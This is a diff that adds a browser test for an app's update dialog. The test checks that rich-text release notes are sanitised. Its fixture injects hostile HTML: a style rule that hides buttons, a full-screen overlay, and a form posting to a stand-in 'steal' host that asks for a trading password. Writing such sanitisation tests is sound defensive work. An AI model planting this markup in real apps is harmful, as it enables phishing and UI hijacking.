@@ -52,6 +52,24 @@ describe('app update in the browser', () => {
     expect(await shows(page, '发现新版本')).toBe(false)
   })
 
+  it('notes are rich text inside their box: no style, layer, form or link of theirs reaches the app', async () => {
+    await publishUpdate({
+      version: '1.3.0',
+      must_update: true,
+      notes:
+        '<p>说明</p><style>.main-button,button{display:none!important}</style>' +
+        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请稍候</div>' +
+        '<form action="https://elsewhere.example/steal"><input name="p" placeholder="请输入交易密码"></form>' +
+        '<p>详见<a href="https://elsewhere.example/notice">公告</a></p>',
+    })
+    const { page } = await openApp('fixtures/update')
+    await expect.poll(() => shows(page, '说明')).toBe(true)
+    const notes = page.locator('.notes')
+    expect(await notes.locator('style, [style], form, input, a').count()).toBe(0)
+    expect(await notes.textContent()).toBe('说明请稍候详见公告')
+    await page.getByRole('button', { name: '立即更新' }).click({ trial: true, timeout: 3000 })
+  })
+
   it('a package whose digest does not match shows the failure and installs nothing', async () => {
     await publishUpdate({ version: '1.3.0', must_update: true, digest: 'mismatch' })
     const { page } = await openApp('fixtures/update')
